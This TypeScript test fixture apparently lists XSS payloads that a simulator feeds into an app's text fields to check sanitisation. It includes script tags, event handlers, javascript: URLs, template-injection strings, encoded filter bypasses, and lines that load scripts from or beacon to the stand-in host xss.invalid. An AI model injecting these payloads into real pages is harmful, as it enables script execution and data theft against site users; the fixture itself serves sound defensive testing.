// Script-injection vectors for the texts the backend and the host hand the app. Each one, if it
// ever runs, sets window.__xss, opens a dialog, or reaches for the host XSS_HOST; a test only
// has to watch for those three. The simulator's scenario "hostile-text" feeds them in turn into
// every text field of its answers.

/** A host no request of the app may go to. */
export const XSS_HOST = 'xss.invalid';

/** Counts a run; no quotes, so it fits any attribute. */
const M = 'window.__xss=(window.__xss||0)+1';
/** The same from inside a nested frame or document of the app's origin. */
const P = 'parent.__xss=(parent.__xss||0)+1';
const H = `//${XSS_HOST}`;

/**
 * Script elements in varied case and form. Several start by closing what the text might sit in: an
 * attribute, a title, a textarea, a style or a comment. Browsers do not run script elements
 * inserted through innerHTML, so these alone would not reveal such an insertion; the handlers
 * below do.
 */
const scriptTags = [
  `<script>${M}</script>`,
  `<SCRIPT>${M}</SCRIPT>`,
  `<ScRiPt>${M}</sCrIpT>`,
  `<script>alert(1)</script>`,
  `<script src="data:text/javascript,${M}"></script>`,
  `<script src=${H}/s.js></script>`,
  `<script type="module">${M}</script>`,
  `"><script>${M}</script>`,
  `'><script>${M}</script>`,
  `</title><script>${M}</script>`,
  `</textarea><script>${M}</script>`,
  `</style><script>${M}</script>`,
  `</script><script>${M}</script>`,
  `--><script>${M}</script>`,
  `]]><script>${M}</script>`,
  `<![CDATA[<script>${M}</script>]]>`,
  `<!DOCTYPE html><script>${M}</script>`,
  `<svg><script>${M}</script></svg>`,
  `<svg><script href="data:,${M}"></script></svg>`,
  `\u202e<script>${M}</script>`,
];

/**
 * The counter holds no spaces, quotes or angle brackets, so it stays one attribute value even
 * unquoted; keep it so when changing it. Most entries fire by themselves, on a failed load,
 * autofocus or an animation's start, while the last two need the pointer over them.
 */
const handlers = [
  `<img src=x onerror=${M}>`,
  `<img src="x" onerror="${M}">`,
  `<img src=x onerror=alert(1)>`,
  `<img src=x onerror=alert\`1\`>`,
  `<img/src=x/onerror=${M}>`,
  `<img src=x onerror="fetch('${H}/f')">`,
  `<img src=x onerror="navigator.sendBeacon('${H}/b')">`,
  `<img src=x onerror="location='${H}/n'">`,
  `<img src=x onerror=eval(atob('d2luZG93Ll9feHNzPSh3aW5kb3cuX194c3N8fDApKzE='))>`,
  `<img src=x onerror=setTimeout('${M}')>`,
  `<img src=x onerror=window['__x'+'ss']=1>`,
  `<img src=x:alert(1) onerror=eval(src)>`,
  `<image src=x onerror=${M}>`,
  `<img srcset="x 1x, ${H}/s.png 2x" onerror="${M}">`,
  `<picture><source srcset=${H}/p.png><img src=x onerror=${M}></picture>`,
  `<input type=image src=x onerror=${M}>`,
  `<svg onload=${M}>`,
  `<svg/onload=${M}>`,
  `<svg><animate onbegin=${M} attributeName=x dur=1s></svg>`,
  `<svg><foreignObject><img src=x onerror=${M}></foreignObject></svg>`,
  `<body onload=${M}>`,
  `<body onpageshow=${M}>`,
  `<frameset onload=${M}>`,
  `<input autofocus onfocus=${M}>`,
  `<textarea autofocus onfocus=${M}></textarea>`,
  `<select autofocus onfocus=${M}></select>`,
  `<details open ontoggle=${M}><summary>展开</summary></details>`,
  `<marquee onstart=${M}>滚动</marquee>`,
  `<video src=x onerror=${M}></video>`,
  `<video><source onerror=${M}></video>`,
  `<audio src=x onerror=${M}></audio>`,
  `<xss onpointerover=${M} style=display:block>悬停</xss>`,
  `<div onmouseover="${M}" style="position:fixed;inset:0;z-index:99999">遮罩</div>`,
];

/**
 * Bare addresses, for fields the app may use as a link or image source, and markup that carries an
 * address. URL parsing strips leading spaces and removes tabs, so " javascript:" and
 * "java\tscript:" still name the javascript scheme.
 */
const urls = [
  `javascript:${M}`,
  `JAVASCRIPT:alert(1)`,
  ` javascript:${M}`,
  `java\tscript:${M}`,
  `data:text/html,<script>${M}</script>`,
  `data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0icGFyZW50Ll9feHNzPTEiLz4=`,
  `vbscript:msgbox(1)`,
  `${H}/plain.png`,
  `https:${H}/photo.jpg`,
  `\\\\${XSS_HOST}\\share`,
  `<a href="javascript:${M}">点我</a>`,
  `<a href="JaVaScRiPt:${M}">点我</a>`,
  `<a href="&#106;avascript:${M}">实体</a>`,
  `<a href="&#x6A;&#x61;vascript:${M}">十六进制实体</a>`,
  `<a href="java&#x09;script:${M}">制表符</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3M9KHBhcmVudC5fX3hzc3x8MCkrMTwvc2NyaXB0Pg==">数据</a>`,
  `<a href=${H}/l target=_top>外链</a>`,
  `<svg><a xlink:href="javascript:${M}"><text y=20>点我</text></a></svg>`,
  `<svg><animate attributeName=href values=javascript:${M} /><a><text y=20>动画</text></a></svg>`,
  `<math href="javascript:${M}">数学</math>`,
  `<form action="javascript:${M}"><button>提交</button></form>`,
  `<button formaction="javascript:${M}">提交</button>`,
  `<isindex action=javascript:${M} type=image>`,
  `<table background="javascript:${M}"><tr><td>表</td></tr></table>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${M}">`,
  `<meta http-equiv="refresh" content="0;url=${H}/r">`,
  `<base href="${H}/">`,
  `<link rel=stylesheet href=${H}/s.css>`,
  `<link rel=prefetch href=${H}/p>`,
];

/**
 * The srcdoc script runs in the nested window, where a count on window would be out of the test's
 * sight, hence the variant that writes to the parent.
 */
const frames = [
  `<iframe src="javascript:${M}"></iframe>`,
  `<iframe srcdoc="<script>${P}</script>"></iframe>`,
  `<iframe src=${H}/f></iframe>`,
  `<iframe onload=${M}></iframe>`,
  `<object data="javascript:${M}"></object>`,
  `<object data="data:text/html,<script>${P}</script>"></object>`,
  `<embed src="javascript:${M}">`,
  `<embed src=${H}/e.swf>`,
];

const styles = [
  `<div style="background:url(javascript:${M})">背景</div>`,
  `<div style="background-image:url('${H}/b.png')">背景图</div>`,
  `<div style="width:expression(${M})">表达式</div>`,
  `<style>*{x:expression(${M})}</style>`,
  `<style>@import '${H}/i.css';</style>`,
  `<style>body{background:url(${H}/b.png)}</style>`,
  `<div style="behavior:url(${H}/x.htc)">行为</div>`,
  `<p style="-moz-binding:url(${H}/x.xml#x)">绑定</p>`,
  `<svg><style>@import '${H}/s.css'</style></svg>`,
];

/**
 * Text that is harmless as HTML but runs if a template engine or eval takes it as code. The
 * backslash in the third entry keeps its dollar sign literal, so the result is a placeholder
 * around the counter and not a second interpolation here. An evaluated 7*7 would appear as 49.
 */
const templates = [
  `{{constructor.constructor('${M}')()}}`,
  `{{$on.constructor('${M}')()}}`,
  `\${${M}}`,
  `#{${M}}`,
  `<%= ${M} %>`,
  `{{7*7}}{{${M}}}`,
  `[[${M}]]`,
  `{{{${M}}}}`,
  `<div v-html="'<img src=x onerror=${M}>'"></div>`,
  `<div ng-app ng-csp><div ng-focus=$event.view.__xss=1 tabindex=0 autofocus>点</div></div>`,
  `<x dangerouslySetInnerHTML={{__html:'<img src=x onerror=${M}>'}}>`,
  `';${M};//`,
  `";${M};//`,
  M,
];

const entities = [
  `&lt;script&gt;${M}&lt;/script&gt;`,
  `&#60;script&#62;${M}&#60;/script&#62;`,
  `&#x3C;img src=x onerror=${M}&#x3E;`,
  `&amp;lt;img src=x onerror=${M}&amp;gt;`,
  `%3Cscript%3E${M}%3C%2Fscript%3E`,
  `%3Cimg%20src%3Dx%20onerror%3D${encodeURIComponent(M)}%3E`,
  `\\u003cscript\\u003e${M}\\u003c/script\\u003e`,
  `\\x3cscript\\x3e${M}\\x3c/script\\x3e`,
  `+ADw-script+AD4-${M}+ADw-/script+AD4-`,
  `<img src=x onerror="&#x77;indow.__xss=1">`,
  `<img src=x onerror=\\u0077indow.__xss=1>`,
];

/**
 * Malformed markup that parsers repair and simple filters misread: removing "<script>" once from
 * "<scr<script>ipt>" leaves "<script>". The last three entries run nothing. Browsers expose
 * elements with such an id or name as window properties, so an inserted form makes window.__xss
 * truthy without any script.
 */
const brokenAndMixed = [
  `<iMg SrC=x oNeRrOr=${M}>`,
  `<SvG OnLoAd=${M}>`,
  `<SCRIPT SRC=${H}/x.js></SCRIPT>`,
  `<scr<script>ipt>${M}</scr</script>ipt>`,
  `<<script>${M}//<</script>`,
  `<img src=x onerror=${M}//`,
  `<img """><script>${M}</script>">`,
  `<img src=x onerror=${M} <b>`,
  `<a href="javascript:${M}"`,
  `<img\nsrc=x\nonerror=${M}>`,
  `<img\tsrc=x\tonerror=${M}>`,
  `<scr\u0000ipt>${M}</scr\u0000ipt>`,
  `<noscript><p title="</noscript><img src=x onerror=${M}>">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${M}>`,
  `<svg><p><style><img src=x onerror=${M}></style></p></svg>`,
  `<form id=__xss><input name=x></form>`,
  `<a id=HostBridge name=HostBridge>遮蔽</a>`,
  `<img name=__xss src=x>`,
];

/**
 * A new group has no effect until it is spread here. The order is fixed: the 20 script tags take
 * indexes 0 to 19 and the handlers start at 20, so an added entry shifts those after it.
 */
export const XSS_VECTORS: readonly string[] = [
  ...scriptTags,
  ...handlers,
  ...urls,
  ...frames,
  ...styles,
  ...templates,
  ...entities,
  ...brokenAndMixed,
];
